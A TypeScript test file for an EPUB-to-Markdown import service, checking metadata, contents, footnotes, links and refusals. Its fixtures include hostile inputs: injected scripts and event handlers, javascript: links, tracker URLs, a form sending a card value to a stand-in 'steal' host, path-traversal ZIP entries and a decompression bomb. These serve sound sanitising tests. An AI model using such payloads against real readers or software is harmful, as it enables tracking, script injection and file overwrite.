// @vitest-environment jsdom
import { strToU8, zipSync, type Zippable } from 'fflate';
import { describe, expect, it } from 'vitest';
import { expectRefusal } from '#test/expectRefusal';
import { EpubBuilder, xhtml, type FixtureEpub } from '#test/EpubBuilder';
import { ChapterImagePath } from '#domain/model/ChapterImagePath';
import { EpubImportService, type ImportedEpub } from './EpubImportService';
import { EpubUnpacking } from './EpubUnpacking';

const MB = 1024 * 1024;

/** Bytes that do not compress, so an entry packs at about its own size. */
function noise(length: number): Uint8Array {
  const bytes = new Uint8Array(length);
  for (let at = 0; at < length; at += 65536) crypto.getRandomValues(bytes.subarray(at, at + 65536));
  return bytes;
}

const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 1, 2, 3, 4]);

/** Pictures pass through unchanged: jsdom cannot decode them, and the preparing has its own tests. */
const unpack = (file: File) => EpubUnpacking.unpack(file, async (picture) => picture);

const fileOf = (bytes: Uint8Array<ArrayBuffer>, name = 'book.epub') =>
  new File([bytes], name, { type: 'application/epub+zip' });

function read(book: FixtureEpub, name?: string, onProgress?: (n: number, total: number) => void) {
  return EpubImportService.importEpub(fileOf(EpubBuilder.build(book), name), { unpack, onProgress });
}

const titles = (imported: ImportedEpub) => imported.chapters.map((row) => row.chapter.title);

const NOVEL: FixtureEpub = {
  version: 3,
  title: 'The Long Road',
  creators: ['Ann Vale', 'Bo Lind'],
  description: '<p>A <b>quiet</b> story.</p>',
  cover: 'cover.png',
  images: { 'cover.png': PNG, 'images/map.png': PNG },
  chapters: [
    { file: 'cover.xhtml', body: '<div><img src="cover.png" alt="Cover"/></div>' },
    {
      file: 'one.xhtml',
      tocTitle: 'One: Leaving',
      body: `<h1>Leaving</h1>
        <p>It was <em>early</em> and <strong>cold</strong>.<a epub:type="noteref" href="#n1" id="r1">1</a></p>
        <p><img src="images/map.png" alt="A map of the valley"/></p>
        <p><a href="two.xhtml">Next chapter</a> <img src="https://tracker.example/pixel.png" alt="remote"/></p>
        <table><tr><td>Day</td><td>Miles</td></tr><tr><td>1</td><td>12</td></tr></table>
        <ul><li>bread</li><li>water</li></ul>
        <blockquote><p>Go on.</p></blockquote>
        <pre>let x = 1;</pre>
        <hr/>
        <script>window.stolen = true</script>
        <p onclick="window.stolen = true">Tap me</p>
        <aside epub:type="footnote" id="n1"><p><a href="#r1">1</a> Before dawn.</p></aside>`,
    },
    { file: 'one-b.xhtml', body: '<p>The second half of leaving.</p>' },
    { file: 'two.xhtml', tocTitle: 'Two: Arriving', body: '<h1>Arriving</h1><p>At last.</p>' },
  ],
};

describe('importEpub: a book with a navigation document', () => {
  it('fills the fields from the metadata and the chapters from the contents, in reading order', async () => {
    const progress: string[] = [];
    const book = await read(NOVEL, 'road.epub', (n, total) => progress.push(`${n}/${total}`));
    expect(book).toMatchObject({ title: 'The Long Road', author: 'Ann Vale, Bo Lind', description: 'A quiet story.' });
    // The empty cover page gives no chapter; the unnamed document joins the chapter before it.
    expect(titles(book)).toEqual(['One: Leaving', 'Two: Arriving']);
    expect(book.chapters[0].chapter.content).toContain('The second half of leaving.');
    expect(book.chapters[0].fileName).toBe('one.xhtml');
    expect(progress).toEqual(['1/3', '2/3', '3/3']);
    expect(book.cover).toMatchObject({ name: 'cover.png', type: 'image/png' });
    expect(new Uint8Array(await book.cover!.arrayBuffer())).toEqual(PNG);
    expect(book.skipped).toEqual([]);
  });

  it('converts the text to Markdown with the notes at the end and the stored picture', async () => {
    const book = await read(NOVEL);
    const markdown = book.chapters[0].chapter.content;
    expect(markdown).toContain('# Leaving');
    expect(markdown).toContain('It was *early* and **cold**.[^1]');
    expect(markdown).toMatch(/\[\^1\]: Before dawn\.\n?$/);
    expect(markdown).toContain('| Day | Miles |\n| --- | --- |\n| 1 | 12 |');
    expect(markdown).toMatch(/^- {1,3}bread$/m);
    expect(markdown).toContain('> Go on.');
    expect(markdown).toContain('```\nlet x = 1;\n```');
    expect(markdown).toContain('---');
    // A link into the book leads to the chapter that holds its target; the remote picture leaves only its description.
    expect(markdown).toContain('[Next chapter](<ondrel-chapter:1>) remote');
    expect(markdown).not.toContain('http');

    expect(book.images).toHaveLength(1);
    expect(markdown).toContain(`![A map of the valley](${ChapterImagePath.forStored(book.images[0].id)})`);
    expect(book.chapters[0].chapter.wordCount).toBeGreaterThan(20);
  });

  it('keeps nothing that could run', async () => {
    const markdown = (await read(NOVEL)).chapters[0].chapter.content;
    expect(markdown).toContain('Tap me');
    expect(markdown).not.toMatch(/script|stolen|onclick/);
  });
});

describe('importEpub: other tables of contents', () => {
  it('reads the chapters of an EPUB 2 book from its NCX, the cover from its meta element', async () => {
    const book = await read({
      version: 2,
      title: 'Old Style',
      creators: ['C. Writer'],
      cover: 'c.jpg',
      images: { 'c.jpg': PNG },
      chapters: [
        { file: 'a.xhtml', tocTitle: 'First', body: '<p>Alpha text.</p>' },
        { file: 'b.xhtml', tocTitle: 'Second', body: '<p>Beta text.</p>' },
      ],
    });
    expect(titles(book)).toEqual(['First', 'Second']);
    expect(book.author).toBe('C. Writer');
    expect(book.cover?.name).toBe('c.jpg');
  });

  it.each(['epub:type="toc" role="doc-toc"', 'role="doc-toc"', 'epub:type="toc"'])(
    'finds the contents among other navigation lists, and a note reference typed both ways (contents: %s)',
    async (tocTypes) => {
      const book = await read({
        version: 3,
        chapters: [
          {
            file: 'a.xhtml',
            body: `<p>Alpha<a epub:type="noteref" role="doc-noteref" href="#n1">1</a> text.</p>
            <aside epub:type="footnote" role="doc-footnote" id="n1"><p>The note.</p></aside>`,
          },
          { file: 'b.xhtml', body: '<p>Beta text.</p>' },
        ],
        files: {
          'OEBPS/nav.xhtml': xhtml(
            `<nav epub:type="landmarks" role="doc-landmarks"><ol><li><a href="b.xhtml">Start</a></li></ol></nav>
          <nav ${tocTypes}><ol><li><a href="a.xhtml">First</a></li><li><a href="b.xhtml">Second</a></li></ol></nav>`,
            'Contents',
          ),
        },
      });
      expect(titles(book)).toEqual(['First', 'Second']);
      expect(book.chapters[0].chapter.content).toMatch(/^Alpha\[\^1\] text\.\n\n\[\^1\]: The note\.\n?$/);
    },
  );

  it('falls back to one chapter per document, titled by its first heading, without usable contents', async () => {
    const book = await read({
      version: 3,
      chapters: [
        { file: 'p.xhtml', body: '<h2>Prologue</h2><p>Once.</p>' },
        { file: 'q.xhtml', body: '<p>No heading here.</p>' },
      ],
    });
    expect(titles(book)).toEqual(['Prologue', 'Chapter']);
    expect(book.title).toBe('book');
  });

  it.each([
    ['an empty list', '<nav epub:type="toc"><ol></ol></nav>'],
    [
      'links that lead out of the book',
      '<nav epub:type="toc"><ol><li><a href="https://example.com/">Web</a></li></ol></nav>',
    ],
    ['no navigation list at all', '<p>Contents to come.</p>'],
  ])('reads the NCX of an EPUB 3 book whose navigation document has %s', async (_case, navBody) => {
    const chapters = [
      { file: 'a.xhtml', tocTitle: 'First', body: '<p>Alpha text.</p>' },
      { file: 'b.xhtml', body: '<p>Still the first.</p>' },
      { file: 'c.xhtml', tocTitle: 'Second', body: '<p>Beta text.</p>' },
    ];
    const files = EpubBuilder.files({ version: 3, chapters });
    const ncx = EpubBuilder.files({ version: 2, chapters })['OEBPS/toc.ncx'];
    const opf = (files['OEBPS/content.opf'] as string)
      .replace('</manifest>', '<item id="ncx" href="toc.ncx" media-type="application/x-dtbncx+xml"/></manifest>')
      .replace('<spine>', '<spine toc="ncx">');
    const book = await EpubImportService.importEpub(
      fileOf(
        EpubBuilder.zip({
          ...files,
          'OEBPS/content.opf': opf,
          'OEBPS/toc.ncx': ncx,
          'OEBPS/nav.xhtml': xhtml(navBody, 'Contents'),
        }),
      ),
      { unpack },
    );
    expect(titles(book)).toEqual(['First', 'Second']);
    expect(book.chapters[0].chapter.content).toContain('Still the first.');
  });

  it('leaves the navigation document out of the chapters when the spine lists it', async () => {
    const files = EpubBuilder.files({
      version: 3,
      chapters: [
        { file: 'a.xhtml', tocTitle: 'First', body: '<p>Alpha text.</p>' },
        { file: 'b.xhtml', tocTitle: 'Second', body: '<p>Beta text.</p>' },
      ],
    });
    const opf = (files['OEBPS/content.opf'] as string).replace('<spine>', '<spine><itemref idref="nav"/>');
    const book = await EpubImportService.importEpub(fileOf(EpubBuilder.zip({ ...files, 'OEBPS/content.opf': opf })), {
      unpack,
    });
    expect(titles(book)).toEqual(['First', 'Second']);
  });

  it.each(['h1', 'h3', 'h4', 'h5', 'h6'])('titles such a document by its first heading, an %s too', async (level) => {
    const book = await read({
      version: 3,
      chapters: [{ file: 'p.xhtml', body: `<p>Before.</p><${level}>Deep down</${level}><p>Once.</p>` }],
    });
    expect(titles(book)).toEqual(['Deep down']);
  });

  it('converts a long chapter in one wrapper whole, its note numbered after the pieces', async () => {
    const paragraphs = Array.from({ length: 300 }, (_, i) => `<p>Paragraph ${i} has exactly six words.</p>`);
    const book = await read({
      version: 3,
      chapters: [
        {
          file: 'long.xhtml',
          tocTitle: 'Long',
          body: `<section><h1>Long</h1>${paragraphs.join('')}<p>End.<a epub:type="noteref" href="#n">1</a></p>
            <aside epub:type="footnote" id="n"><p>The note.</p></aside></section>`,
        },
      ],
    });
    const { content, wordCount } = book.chapters[0].chapter;
    expect(content.match(/^Paragraph \d+ has exactly six words\.$/gm)).toHaveLength(300);
    expect(content).toMatch(/End\.\[\^1\]\n\n\[\^1\]: The note\.\n$/);
    // The words shown, as in an imported Markdown file: "# Long" is one, the note's marks are none.
    expect(wordCount).toBe(1 + 300 * 6 + 1 + 2);
  });

  it('gives a chapter of several pieces its notes at its end', async () => {
    const paragraphs = Array.from({ length: 900 }, (_, i) => `<p>Paragraph ${i}.</p>`);
    const book = await read({
      version: 3,
      chapters: [
        {
          file: 'long.xhtml',
          tocTitle: 'Long',
          body: `<p>Start.<a epub:type="noteref" href="#n">1</a></p>${paragraphs.join('')}
            <p>End.<a epub:type="noteref" href="#m">2</a></p>
            <aside epub:type="footnote" id="n"><p>First note.</p></aside>
            <aside epub:type="footnote" id="m"><p>Second note.</p></aside>`,
        },
      ],
    });
    const { content } = book.chapters[0].chapter;
    expect(content.match(/^Paragraph \d+\.$/gm)).toHaveLength(900);
    expect(content).toMatch(/^Start\.\[\^1\]\n/);
    expect(content).toMatch(/End\.\[\^2\]\n\n\[\^1\]: First note\.\n\n\[\^2\]: Second note\.\n$/);
  });

  it.each([
    ['in the XHTML namespace', ' xmlns="http://www.w3.org/1999/xhtml"'],
    ['without a namespace', ''],
  ])('keeps the text after an empty anchor of a document %s', async (_case, namespace) => {
    const book = await read({
      version: 3,
      chapters: [{ file: 'a.xhtml', tocTitle: 'A', body: '' }],
      files: {
        'OEBPS/a.xhtml': `<html${namespace}><body><p>Before <a id="x"/>after.</p><script>window.stolen = 1</script></body></html>`,
      },
    });
    expect(book.chapters[0].chapter.content).toBe('Before after.\n');
  });

  it('skips a chapter that is not well-formed and lists it', async () => {
    const book = await read({
      version: 3,
      chapters: [
        { file: 'a.xhtml', tocTitle: 'Good', body: '<p>Fine.</p>' },
        { file: 'b.xhtml', tocTitle: 'Bad', body: '<p>Broken' },
      ],
    });
    expect(titles(book)).toEqual(['Good']);
    expect(book.skipped).toEqual(['b.xhtml']);
  });
});

describe('importEpub: chapters the contents place', () => {
  const contents = (book: ImportedEpub) => book.chapters.map((row) => row.chapter.content);

  it('splits a document at the anchors the contents point to, notes going with their references', async () => {
    const book = await read({
      version: 3,
      chapters: [
        { file: 'opening.xhtml', tocTitle: 'Opening', body: '<p>First words.</p>' },
        {
          file: 'book.xhtml',
          body: `<p>Still the opening.</p>
            <section><h2 id="storm">The storm</h2><p>Rain fell.<a epub:type="noteref" href="#n1">1</a></p>
              <p>Wind <a id="calm"/>dropped.</p></section>
            <h2 id="dawn">Dawn</h2><p>Light came.<a epub:type="noteref" href="#n2">2</a></p>
            <aside epub:type="footnote" id="n1"><p>Hard.</p></aside>
            <aside epub:type="footnote" id="n2"><p>Slowly.</p></aside>`,
        },
        { file: 'after.xhtml', body: '<p>Later.</p>' },
      ],
      // Out of document order; an anchor that names no element opens its document.
      toc: [
        ['opening.xhtml', 'Opening'],
        ['book.xhtml#dawn', 'Dawn'],
        ['book.xhtml#storm', 'The Storm'],
        ['after.xhtml#gone', 'After'],
      ],
    });
    expect(titles(book)).toEqual(['Opening', 'The Storm', 'Dawn', 'After']);
    expect(contents(book)).toEqual([
      'First words.\n\nStill the opening.\n',
      // Each part opens with its heading, which says the contents' title: it becomes that title.
      '# The Storm\n\nRain fell.[^1]\n\nWind dropped.\n\n[^1]: Hard.\n',
      '# Dawn\n\nLight came.[^1]\n\n[^1]: Slowly.\n',
      'Later.\n',
    ]);
    expect(book.chapters.map((row) => row.fileName)).toEqual([
      'opening.xhtml',
      'book.xhtml',
      'book.xhtml',
      'after.xhtml',
    ]);
  });

  it.each([2, 3] as const)(
    'keeps the contents entries of a version %i book with their depths, each with the chapter it opens',
    async (version) => {
      const book = await read({
        version,
        chapters: [
          { file: 'part1.xhtml', body: '<h1>Part One</h1><p>The part begins.</p><h2 id="c1">Arrival</h2><p>One.</p>' },
          { file: 'c2.xhtml', body: '<p>Two.</p><h3 id="s1">A section</h3><p>Three.</p>' },
          { file: 'notes.xhtml', body: '<p>Notes.</p>' },
        ],
        toc: [
          ['part1.xhtml', 'Part One'],
          ['part1.xhtml', 'Introduction', 1],
          ['part1.xhtml#c1', 'Chapter 1: Arrival', 1],
          ['c2.xhtml', 'Chapter 2', 1],
          ['c2.xhtml#s1', 'A section', 2],
          ['c2.xhtml#nowhere', 'A lost anchor', 2],
          ['notes.xhtml', 'Notes'],
        ],
      });
      expect(book.chapters.map(({ chapter }) => [chapter.title, chapter.contentsEntries])).toEqual([
        [
          'Part One',
          [
            { title: 'Part One', level: 0 },
            { title: 'Introduction', level: 1 },
          ],
        ],
        ['Chapter 1: Arrival', [{ title: 'Chapter 1: Arrival', level: 1 }]],
        [
          'Chapter 2',
          [
            { title: 'Chapter 2', level: 1 },
            { title: 'A lost anchor', level: 2 },
          ],
        ],
        ['A section', [{ title: 'A section', level: 2 }]],
        ['Notes', [{ title: 'Notes', level: 0 }]],
      ]);
    },
  );

  it('gives no contents entries to chapters no contents name', async () => {
    const book = await read({
      version: 3,
      chapters: [
        { file: 'front.xhtml', body: '<h1>Front</h1><p>Before.</p>' },
        { file: 'one.xhtml', tocTitle: 'One', body: '<p>One.</p>' },
      ],
    });
    expect(book.chapters.map(({ chapter }) => chapter.contentsEntries)).toEqual([
      undefined,
      [{ title: 'One', level: 0 }],
    ]);
  });

  it('numbers the notes of a chapter in the order they are first referred to, each once', async () => {
    const book = await read({
      version: 3,
      chapters: [
        {
          file: 'a.xhtml',
          tocTitle: 'A',
          body: `<p>A.<a epub:type="noteref" href="#b">x</a> B.<a epub:type="noteref" href="#a">y</a>
              C.<a epub:type="noteref" href="#b">z</a></p>
            <aside epub:type="footnote" id="a"><p>Note <em>a</em>.</p></aside>
            <aside epub:type="footnote" id="b"><p>Note b.</p><p>More.</p></aside>`,
        },
      ],
    });
    expect(contents(book)).toEqual(['A.[^1] B.[^2] C.[^1]\n\n[^1]: Note b.\n\n    More.\n\n[^2]: Note *a*.\n']);
  });

  it('gives the text before the first anchor of the first document a chapter of its own', async () => {
    const book = await read({
      version: 2,
      chapters: [{ file: 'all.xhtml', body: '<h1>Preface</h1><p>Why.</p><h1 id="c1">One</h1><p>What.</p>' }],
      toc: [['all.xhtml#c1', 'Chapter One']],
    });
    expect(titles(book)).toEqual(['Preface', 'Chapter One']);
    expect(contents(book)).toEqual(['# Preface\n\nWhy.\n', '# One\n\nWhat.\n']);
  });

  it('keeps a named chapter that is only a picture, but not a cover page or unnamed front matter', async () => {
    const book = await read({
      version: 3,
      cover: 'cover.png',
      images: { 'cover.png': PNG, 'map.png': PNG, 'plate.png': PNG },
      chapters: [
        { file: 'front.xhtml', body: '<p><img src="plate.png" alt="A plate"/></p>' },
        { file: 'cover.xhtml', tocTitle: 'Cover', body: '<div><img src="cover.png" alt="Cover"/></div>' },
        { file: 'one.xhtml', tocTitle: 'One', body: '<p>Text.</p>' },
        {
          file: 'map.xhtml',
          tocTitle: 'The Valley',
          body: '<div><img src="map.png" alt="A map of the valley"/></div>',
        },
      ],
    });
    expect(titles(book)).toEqual(['One', 'The Valley']);
    expect(book.images).toHaveLength(1);
    expect(contents(book)[1]).toBe(`![A map of the valley](${ChapterImagePath.forStored(book.images[0].id)})\n`);
  });
});

describe('importEpub: links', () => {
  it('keeps links to a site over plain http and to a mail address', async () => {
    const book = await read({
      version: 3,
      title: 'Out',
      chapters: [
        {
          file: 'a.xhtml',
          tocTitle: 'A',
          body: '<p><a href="http://example.org/">the old site</a> and <a href="mailto:a@example.org">a mail</a>.</p>',
        },
      ],
    });
    expect(book.chapters[0].chapter.content).toBe(
      '[the old site](http://example.org/) and [a mail](mailto:a@example.org).\n',
    );
  });

  it('points links into the book at the chapter and the place holding their target, keeps web links, drops the rest', async () => {
    const book = await read({
      version: 3,
      title: 'Linked',
      creators: ['A'],
      chapters: [
        {
          file: 'one.xhtml',
          tocTitle: 'One',
          body: `<p>See <a href="two.xhtml#later">the later part</a>, the <a epub:type="noteref" href="notes.xhtml#n2" id="r2">note</a>,
            <a href="https://example.org/a_(b)">the site</a>, <a href="javascript:alert(1)">a trap</a>
            and <a href="missing.xhtml">nowhere</a>.</p><p id="back">Below, <a href="#back">this paragraph</a>.</p>`,
        },
        {
          file: 'two.xhtml',
          tocTitle: 'Two',
          body: '<p>Start of two.</p><p id="later">The later part of <em>two</em> begins here and goes on.</p>',
        },
        {
          file: 'notes.xhtml',
          tocTitle: 'Notes',
          body: `<p id="n1">First note.</p><p id="n2">Second note, back to <a href="one.xhtml#r2">the reference</a>
            and <a href="one.xhtml">one</a>.</p>`,
        },
      ],
    });
    const [one, two, notes] = book.chapters.map((row) => row.chapter.content);
    expect(one).toContain('[the later part](<ondrel-chapter:1#user-content-later>)');
    expect(one).toContain('[](ondrel-anchor:user-content-r2)[note](<ondrel-chapter:2#user-content-n2>)');
    expect(one).toContain('[the site](<https://example.org/a_(b)>)');
    expect(one).toContain('a trap and nowhere.');
    expect(one).toContain('[](ondrel-anchor:user-content-back)Below, [this paragraph](<#user-content-back>).');
    expect(two).toContain('[](ondrel-anchor:user-content-later)The later part of *two*');
    // A place no link points to is left unmarked.
    expect(notes).toContain('First note.');
    expect(notes).not.toContain('user-content-n1');
    expect(notes).toContain(
      '[](ondrel-anchor:user-content-n2)Second note, back to [the reference](<ondrel-chapter:0#user-content-r2>) and [one](<ondrel-chapter:0>).',
    );
  });

  it('keeps web links of either scheme and links in the book with spaces around them, but no other address that names a web one', async () => {
    const book = await read({
      version: 3,
      chapters: [
        {
          file: 'one.xhtml',
          tocTitle: 'One',
          body: `<p id="p"><a href="http://example.org/old">An old site</a>, <a href=" #p ">a spaced one</a>,
            <a href="javascript:alert('http://example.org/')">a trap</a>, <a href="mailto:ann@example.org">a mail</a>.</p>`,
        },
      ],
    });
    const [one] = book.chapters.map((row) => row.chapter.content);
    expect(one).toContain(
      '[](ondrel-anchor:user-content-p)[An old site](http://example.org/old), [a spaced one](<#user-content-p>), a trap, [a mail](mailto:ann@example.org).',
    );
    // The place a link points to adds no word.
    expect(book.chapters[0].chapter.wordCount).toBe(10);
  });

  it('points a link to the start of a document the contents cut in two at its first chapter', async () => {
    const book = await read({
      version: 3,
      chapters: [
        { file: 'a.xhtml', body: '<p>A start.</p><h2 id="mid">Mid</h2><p>Mid text.</p>' },
        { file: 'b.xhtml', body: '<p><a href="a.xhtml">To A</a>.</p>' },
      ],
      toc: [
        ['a.xhtml', 'A'],
        ['a.xhtml#mid', 'Mid'],
        ['b.xhtml', 'B'],
      ],
    });
    expect(titles(book)).toEqual(['A', 'Mid', 'B']);
    expect(book.chapters[2].chapter.content).toContain('[To A](<ondrel-chapter:0>).');
  });

  it('finds a place in a document that joined the chapter before it, tells apart ids two documents share, and stands in for a missing one', async () => {
    const book = await read({
      version: 3,
      chapters: [
        {
          file: 'one.xhtml',
          tocTitle: 'One',
          body: `<p id="p">One.</p><p><a href="more.xhtml#p">More</a>, <a href="two.xhtml#p">two</a>, <a href="more.xhtml">its start</a>.</p>
            <p><a href="#gone">Nowhere here</a>, <a href="two.xhtml#gone">somewhere in two</a>.</p>`,
        },
        { file: 'more.xhtml', body: '<p id="p">More of one.</p>' },
        { file: 'two.xhtml', tocTitle: 'Two', body: '<p id="p">Two.</p><p><a href="one.xhtml#p">back</a></p>' },
      ],
    });
    const [one, two] = book.chapters.map((row) => row.chapter.content);
    expect(book.chapters).toHaveLength(2);
    // Numbered in the order links first point to them.
    expect(one).toContain('[](ondrel-anchor:user-content-p)More of one.');
    expect(one).toContain(
      '[More](<#user-content-p>), [two](<ondrel-chapter:1#user-content-p-2>), [its start](<ondrel-chapter:0>).',
    );
    expect(two).toContain('[](ondrel-anchor:user-content-p-2)Two.');
    expect(one).toContain('[](ondrel-anchor:user-content-p-3)One.');
    // A place no chapter holds: its document's chapter, unless that is the link's own.
    expect(one).toContain('Nowhere here, [somewhere in two](<ondrel-chapter:1>).');
    expect(two).toContain('[back](<ondrel-chapter:0#user-content-p-3>)');
  });
});

describe('importEpub: pictures prepared while the text is converted', () => {
  it('writes a picture that cannot be prepared as its description, keeping the prepared ones', async () => {
    const failing = (file: File) =>
      EpubUnpacking.unpack(file, async (picture) => {
        if (!picture.name.endsWith('good.png')) throw new Error('cannot decode');
        return picture;
      });
    const book = await EpubImportService.importEpub(
      fileOf(
        EpubBuilder.build({
          version: 3,
          images: { 'good.png': PNG, 'broken.png': PNG, 'lost.png': PNG },
          chapters: [
            {
              file: 'a.xhtml',
              tocTitle: 'A',
              body: `<p>Text.</p><p><img src="good.png" alt="Good [one]" title='Say "hi" \\'/></p>
                <p><img src="broken.png" alt="A *broken* [plate]" title="x"/></p>`,
            },
            {
              file: 'b.xhtml',
              tocTitle: 'Only a lost map',
              body: '<div><img src="lost.png" alt="The lost map"/></div>',
            },
          ],
        }),
      ),
      { unpack: failing },
    );
    expect(titles(book)).toEqual(['A', 'Only a lost map']);
    const [good] = book.images;
    expect(book.images).toHaveLength(1);
    expect(book.chapters[0].chapter.content).toBe(
      `Text.\n\n![Good \\[one\\]](${ChapterImagePath.forStored(good.id)} "Say \\"hi\\" \\\\")\n\nA \\*broken\\* \\[plate\\]\n`,
    );
    expect(book.chapters[1].chapter.content).toBe('The lost map\n');
  });
});

const GOOD: FixtureEpub = { version: 3, chapters: [{ file: 'a.xhtml', tocTitle: 'A', body: '<p>Text.</p>' }] };
const goodFiles = () => EpubBuilder.files(GOOD);
const ENCRYPTION = (uri: string, algorithm = 'http://www.w3.org/2001/04/xmlenc#aes128-cbc') =>
  `<encryption xmlns="urn:oasis:names:tc:opendocument:xmlns:container" xmlns:enc="http://www.w3.org/2001/04/xmlenc#">
    <enc:EncryptedData><enc:EncryptionMethod Algorithm="${algorithm}"/>
    <enc:CipherData><enc:CipherReference URI="${uri}"/></enc:CipherData></enc:EncryptedData></encryption>`;

describe('importEpub: refusals', () => {
  it.each<[string, () => Uint8Array<ArrayBuffer>, string]>([
    ['not a ZIP', () => strToU8('just text') as Uint8Array<ArrayBuffer>, '“x.epub” is not an EPUB book.'],
    [
      'a ZIP without mimetype',
      () => EpubBuilder.build({ ...GOOD, omit: ['mimetype'] }),
      '“x.epub” is not an EPUB book.',
    ],
    [
      'a ZIP without container',
      () => EpubBuilder.build({ ...GOOD, omit: ['META-INF/container.xml'] }),
      '“x.epub” is not an EPUB book.',
    ],
    [
      'a container naming no package document',
      () => EpubBuilder.build({ ...GOOD, omit: ['OEBPS/content.opf'] }),
      '“x.epub” is not an EPUB book.',
    ],
    [
      'encrypted chapters',
      () => EpubBuilder.build({ ...GOOD, files: { 'META-INF/encryption.xml': ENCRYPTION('OEBPS/a.xhtml') } }),
      '“x.epub” is protected (DRM) and cannot be imported.',
    ],
    [
      'a malformed package document',
      () => EpubBuilder.build({ ...GOOD, files: { 'OEBPS/content.opf': '<package><manifest>' } }),
      '“x.epub” cannot be imported: its package document is not well-formed XML.',
    ],
    [
      'a malformed table of contents',
      () => EpubBuilder.build({ ...GOOD, files: { 'OEBPS/nav.xhtml': '<html><nav>' } }),
      '“x.epub” cannot be imported: its table of contents is not well-formed XML.',
    ],
    [
      'an entry that climbs out',
      () => EpubBuilder.zip({ ...goodFiles(), '../evil.txt': 'x' }),
      '“x.epub” cannot be imported: it holds a file outside the book (“../evil.txt”).',
    ],
    [
      'an absolute entry',
      () => EpubBuilder.zip({ ...goodFiles(), '/etc/evil': 'x' }),
      '“x.epub” cannot be imported: it holds a file outside the book (“/etc/evil”).',
    ],
    [
      'an entry packed over 100 times',
      () => EpubBuilder.zip({ ...goodFiles(), 'OEBPS/zeros.txt': new Uint8Array(1024 * 1024) }),
      '“x.epub” cannot be imported: “OEBPS/zeros.txt” unpacks to more than 100 times its packed size.',
    ],
    [
      'no text at all',
      () => EpubBuilder.build({ version: 3, chapters: [{ file: 'a.xhtml', tocTitle: 'A', body: '<p>  </p>' }] }),
      '“x.epub” holds no text to import.',
    ],
  ])('refuses %s', async (_case, bytes, message) => {
    await expectRefusal(EpubImportService.importEpub(fileOf(bytes(), 'x.epub'), { unpack }), message);
  });

  it('imports a book whose fonts alone are obfuscated', async () => {
    const files = {
      ...goodFiles(),
      'META-INF/encryption.xml': ENCRYPTION('OEBPS/font.otf', 'http://www.idpf.org/2008/embedding'),
    };
    const book = await EpubImportService.importEpub(fileOf(EpubBuilder.zip(files)), { unpack });
    expect(titles(book)).toEqual(['A']);
  });

  it('imports a book whose font alone is encrypted, listed in its manifest', async () => {
    const good = goodFiles();
    const files = {
      ...good,
      'OEBPS/content.opf': (good['OEBPS/content.opf'] as string).replace(
        '</manifest>',
        '<item id="font" href="font.otf" media-type="font/otf"/></manifest>',
      ),
      'META-INF/encryption.xml': ENCRYPTION('OEBPS/font.otf'),
    };
    const book = await EpubImportService.importEpub(fileOf(EpubBuilder.zip(files)), { unpack });
    expect(titles(book)).toEqual(['A']);
  });

  it('refuses an archive over 200 MB unpacked before inflating it', async () => {
    // Four stored entries whose directory claims 60 MB each, a harmless 60 to 1: the sizes are
    // refused before any entry is read, so the bytes behind them need not be real.
    const text = Object.entries(goodFiles()).map(([path, content]) => [
      path,
      typeof content === 'string' ? strToU8(content) : content,
    ]);
    const bytes = zipSync({
      ...Object.fromEntries(text),
      ...Object.fromEntries([1, 2, 3, 4].map((n) => [`OEBPS/part${n}.bin`, [noise(MB), { level: 0 }]])),
    } as Zippable) as Uint8Array<ArrayBuffer>;
    const view = new DataView(bytes.buffer);
    for (let at = 0; at < bytes.length - 46; at++) {
      if (view.getUint32(at, true) !== 0x02014b50) continue;
      const nameLength = view.getUint16(at + 28, true);
      const name = new TextDecoder().decode(bytes.subarray(at + 46, at + 46 + nameLength));
      if (name.endsWith('.bin')) view.setUint32(at + 24, 60 * MB, true);
    }
    await expectRefusal(
      EpubImportService.importEpub(fileOf(bytes, 'x.epub'), { unpack }),
      '“x.epub” cannot be imported: it unpacks to more than 200 MB.',
    );
  });
});

describe('importEpub: a hostile document', () => {
  it('keeps its text and nothing that could run, load, submit or embed', async () => {
    const book = await read({
      version: 3,
      images: { 'ok.png': PNG },
      chapters: [
        {
          file: 'evil.xhtml',
          tocTitle: 'Evil',
          body: `<style>p { background: url(https://tracker.example/css.png) }</style>
            <script>window.stolen = 'script'</script>
            <p style="background-image: url('https://tracker.example/inline.png')" onclick="window.stolen = 'click'">Kept text.</p>
            <p><a href="javascript:window.stolen='link'">A link</a> and <img src="javascript:alert(1)" alt="a bad picture"/></p>
            <p><img src="ok.png" alt="fine" onerror="window.stolen = 'error'" srcset="https://tracker.example/x.png 2x"/></p>
            <iframe src="https://tracker.example/frame.html">frame fallback</iframe>
            <object data="https://tracker.example/flash.swf"><param name="movie" value="x"/>object fallback</object>
            <embed src="https://tracker.example/embed.swf"/>
            <form action="https://tracker.example/steal"><input name="card" value="secret-value"/><button formaction="https://tracker.example/b">Send</button><textarea>typed-secret</textarea></form>
            <svg xmlns="http://www.w3.org/2000/svg"><script>window.stolen = 'svg'</script><a href="javascript:1"><text>svg text</text></a></svg>
            <math xmlns="http://www.w3.org/1998/Math/MathML"><mi>x</mi></math>
            <video src="https://tracker.example/v.mp4" poster="https://tracker.example/p.png">video fallback</video>
            <p>End.</p>`,
        },
      ],
    });
    const markdown = book.chapters[0].chapter.content;
    expect(markdown).toContain('Kept text.');
    expect(markdown).toContain('A link and a bad picture');
    expect(markdown).toMatch(/!\[fine\]\(ondrel-image:[\w-]+\)/);
    expect(markdown).toContain('End.');
    for (const trace of [
      'script',
      'stolen',
      'javascript',
      'onclick',
      'onerror',
      'url(',
      'tracker',
      'http',
      'iframe',
      'frame fallback',
      'object fallback',
      'movie',
      'secret-value',
      'typed-secret',
      'Send',
      'svg',
      'video',
      'style',
      'background',
      'srcset',
      '<',
    ]) {
      expect(markdown).not.toContain(trace);
    }
  });
});

describe('importEpub: the book fields from a sparse package', () => {
  it.each([
    ['road.epub', 'road'],
    ['the.long.road.epub', 'the.long.road'],
    ['road', 'road'],
  ])('names a book without a title after its file: %s is %s', async (name, title) => {
    expect((await read({ ...NOVEL, title: undefined }, name)).title).toBe(title);
  });

  it.each([
    ['named characters, in any case', 'Tom &amp; Jerry &LT;3 &quot;it&apos;s&quot; &gt;', 'Tom & Jerry <3 "it\'s" >'],
    ['numbered characters', '&#233;t&#xE9;&#x1F600;', 'été😀'],
    ['a space that does not break, as a space', 'two&nbsp;words', 'two words'],
    ['what names no character, as written', '&#0; &#x110000; &bogus;', '&#0; &#x110000; &bogus;'],
    ['markup and runs of white space', '<p>  Two\n   <i>lines</i> </p>', 'Two lines'],
